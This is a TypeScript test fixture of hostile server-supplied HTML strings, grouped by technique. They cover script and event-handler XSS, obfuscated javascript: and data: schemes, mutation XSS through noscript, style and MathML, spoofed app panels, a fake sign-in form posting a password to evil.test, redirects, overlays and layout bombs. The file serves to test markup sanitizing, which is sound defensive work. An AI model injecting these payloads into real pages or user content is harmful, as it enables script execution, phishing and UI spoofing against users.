/**
 * Hostile server texts, grouped by technique. Each one tries to run script (it would set
 * `window.__qelPwned` or call `alert`), to take the member off the app's page, to dress up as the
 * app or lie over it, or to widen the screen. The browser tests put them in every place the app
 * shows server text.
 */

const EVIL = 'https://evil.test/';
/**
 * The payload stands in attributes with double quotes, with single quotes and with no quotes at
 * all (`onerror=${RUN}>`), so it must hold no quote, space or angle bracket: one of those would
 * end the attribute early and the text would no longer run anything if let through. `top` is the
 * outermost window, so the mark lands in the same place from the app's page and from a frame of
 * the same origin inside it. The `srcdoc` text spells out its own variant with `parent`.
 */
const RUN = 'top.__qelPwned=1';
/**
 * One unbroken run of 20,000 letters with no place for a line to wrap, so it widens its container
 * unless the styles allow a break inside a word. It is used twice under 'layout bombs', bare and
 * inside `<b>`, to cover text with and without an element around it.
 */
const WORD = 'W'.repeat(20_000);

/**
 * One way of getting past the markup handling, with the texts that try it. The two exports at the
 * end read these groups differently: one drops the grouping, the other makes one joined text of
 * each group.
 */
export interface HostileGroup {
  /**
   * A label for people and test titles; neither derived list carries it. `GROUP_TEXTS` keeps the
   * order of the groups, so its entry at an index belongs to the technique at the same index.
   */
  technique: string;
  /**
   * Each entry is a whole server text by itself. The order counts once they are joined: an element
   * left open in one text can swallow the `<hr>` and the texts after it.
   */
  texts: string[];
}

/**
 * The broken markup is deliberate: closing a tag, moving a quote or tidying the nesting changes
 * what the parser builds and so what is tested. In the `<noscript>` text, a parser with scripting
 * off sees a harmless `title`, while one with scripting on ends the element at the `</noscript>`
 * inside that title and creates the image. Ids and class names such as `alert-panel` have to stay
 * equal to the app's own, or the texts stop colliding with them. The repeats set the width:
 * `'x&nbsp;'.repeat(2000)` gives 4,000 characters without a place to break.
 */
export const HOSTILE_GROUPS: HostileGroup[] = [
  {
    technique: 'script and handlers',
    texts: [
      `<script>${RUN}</script>Plain`,
      `<img src="x" onerror="${RUN}">`,
      `<svg onload="${RUN}"></svg>`,
      `<details open ontoggle="${RUN}"><summary>More</summary>x</details>`,
      `<video><source onerror="${RUN}"></video>`,
      `<body onload="${RUN}">Body`,
      `<img src="x" onerror="alert(1)">`,
    ],
  },
  {
    technique: 'scheme tricks',
    texts: [
      `<a href="javascript:${RUN}">Tap</a>`,
      `<a href="JaVaScRiPt:${RUN}">Tap</a>`,
      `<a href="java&#x09;script:${RUN}">Tap</a>`,
      `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">Tap</a>`,
      `<a href="  javascript:${RUN}">Tap</a>`,
      `<a href="javascript&colon;${RUN}">Tap</a>`,
      `<a href="vbscript:msgbox(1)">Tap</a>`,
      `<a href="//evil.test/">Protocol-relative</a>`,
    ],
  },
  {
    technique: 'data: and encoded schemes',
    texts: [
      `<a href="data:text/html,<script>${RUN}</script>">Tap</a>`,
      `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Tap</a>`,
      `<a href="&#x64;ata:text/html,x">Tap</a>`,
      `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/>">`,
      `<a href="%6A%61vascript:${RUN}">Tap</a>`,
    ],
  },
  {
    technique: 'links that leave the app',
    texts: [
      `<a href="${EVIL}">Plain link</a>`,
      `<a href="${EVIL}" target="_self">Self link</a>`,
      `<a href="${EVIL}" target="_top">Top link</a>`,
      `<svg width="200" height="40"><a href="${EVIL}"><text x="0" y="20">SVG link</text></a></svg>`,
      `<svg width="200" height="40"><a xlink:href="${EVIL}"><text x="0" y="20">xlink</text></a></svg>`,
      `<img src="/favicon.svg" width="60" height="60" usemap="#m" alt="map"><map name="m"><area shape="rect" coords="0,0,60,60" href="${EVIL}" alt="Area"></map>`,
      `<a href="#top">Fragment</a>`,
      `<math href="${EVIL}"><mi>x</mi></math>`,
    ],
  },
  {
    technique: 'SVG and MathML namespaces',
    texts: [
      `<svg><a href="javascript:${RUN}"><text y="20">x</text></a></svg>`,
      `<svg><animate attributeName="href" values="javascript:${RUN}"/><a><text y="20">x</text></a></svg>`,
      `<svg><set attributeName="onmouseover" to="${RUN}"/></svg>`,
      `<svg><foreignObject><img src="x" onerror="${RUN}"></foreignObject></svg>`,
      `<svg><style><img src="x" onerror="${RUN}"></style></svg>`,
      `<math><mtext><table><mglyph><style><img src="x" onerror="${RUN}">`,
      `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror='${RUN}'>"></style></h1>`,
      `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
      `<math><mi xlink:href="javascript:${RUN}">x</mi></math>`,
    ],
  },
  {
    technique: 'mutation through noscript, template and style',
    texts: [
      `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
      `<template><img src="x" onerror="${RUN}"></template>Shown`,
      `<style><img src="x" onerror="${RUN}"></style>`,
      `<xmp><img src="x" onerror="${RUN}"></xmp>`,
      `<title><img src="x" onerror="${RUN}"></title>`,
      `<textarea><img src="x" onerror="${RUN}"></textarea>`,
      `<select><template><img src="x" onerror="${RUN}"></template></select>`,
    ],
  },
  {
    technique: 'nested forms',
    texts: [
      `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${RUN}">`,
      `<form action="${EVIL}"><input name="password" placeholder="Password"><button>Sign in</button></form>`,
      `<form id="f"></form><button form="f" formaction="javascript:${RUN}">Go</button>`,
      `<isindex action="javascript:${RUN}" type="image">`,
    ],
  },
  {
    technique: 'srcdoc and embedded documents',
    texts: [
      `<iframe srcdoc="&lt;script&gt;parent.__qelPwned=1&lt;/script&gt;"></iframe>`,
      `<object data="data:text/html,<script>${RUN}</script>"></object>`,
      `<embed src="data:text/html,<script>${RUN}</script>">`,
      `<iframe src="${EVIL}"></iframe>`,
    ],
  },
  {
    technique: 'meta refresh and base',
    texts: [
      `<meta http-equiv="refresh" content="0;url=${EVIL}">`,
      `<base href="${EVIL}"><a href="relative">Relative</a>`,
      `<base target="_top">`,
      `<link rel="stylesheet" href="${EVIL}x.css">`,
    ],
  },
  {
    technique: 'app class names and ids',
    texts: [
      `<div class="panel panel-full"><p>Session expired, sign in again</p><a href="${EVIL}">Sign in</a></div>`,
      `<div class="top-bar">Fake bar</div>`,
      `<div class="side-menu">Fake menu</div>`,
      `<nav class="bottom-nav">Fake nav</nav>`,
      `<p id="top-bar-title">Fake title</p>`,
      `<div id="alert-panel">Fake alert</div>`,
      `<label for="top-bar-menu">Opens the menu</label>`,
      `<i class="fas fa-star fa-stack-1x panel-full">Glyph</i>`,
    ],
  },
  {
    technique: 'dialog and popover',
    texts: [
      `<dialog open><p>Session expired, sign in again</p><a href="${EVIL}">Sign in</a></dialog>`,
      `<div popover id="p">Popover</div>`,
      `<div popover="manual" class="panel">Manual</div>`,
      `<button popovertarget="side-menu">Open</button>`,
      `<p autofocus tabindex="1" accesskey="s">Steals focus</p>`,
    ],
  },
  {
    technique: 'overlays without class names',
    texts: [
      `<svg width="1" height="1" overflow="visible"><rect x="-5000" y="-5000" width="20000" height="20000" fill="#fff"/></svg>`,
      `<div style="position:fixed;inset:0;background:#fff;z-index:99999">Cover</div>`,
      `<svg width="10" height="10" style="overflow:visible"><text x="-200" y="-400" font-size="800">X</text></svg>`,
    ],
  },
  {
    technique: 'layout bombs',
    texts: [
      `<svg></svg>`,
      `<svg width="3000" height="40"><rect width="3000" height="40" fill="#ccc"/></svg>`,
      `<math><mrow>${'<mi>x</mi><mo>+</mo>'.repeat(300)}</mrow></math>`,
      `<math display="block"><mrow>${'<mi>y</mi><mo>+</mo>'.repeat(300)}</mrow></math>`,
      `<img src="/favicon.svg" width="4000" height="20" alt="wide">`,
      `<video width="3000" height="20"></video>`,
      `<table><tr>${'<td>cell&nbsp;with&nbsp;long&nbsp;text</td>'.repeat(40)}</tr></table>`,
      WORD,
      `<b>${WORD}</b>`,
      `<pre>${'wide '.repeat(400)}</pre>`,
      `<nobr>${'no break '.repeat(400)}</nobr>`,
      `<p>${'x&nbsp;'.repeat(2000)}</p>`,
    ],
  },
];

/**
 * The groups' texts in one flat list, in the order written above, for tests that try them one by
 * one. The first group has seven texts, so indexes 0 to 6 are its own and index 7 is the first of
 * the scheme tricks. The list is built when the module loads; a text added to a group in the
 * source needs no second entry here.
 */
export const HOSTILE_TEXTS: string[] = HOSTILE_GROUPS.flatMap((group) => group.texts);

/** One text per technique: the group's texts one after another. */
export const GROUP_TEXTS: string[] = HOSTILE_GROUPS.map((group) => group.texts.join('<hr>'));
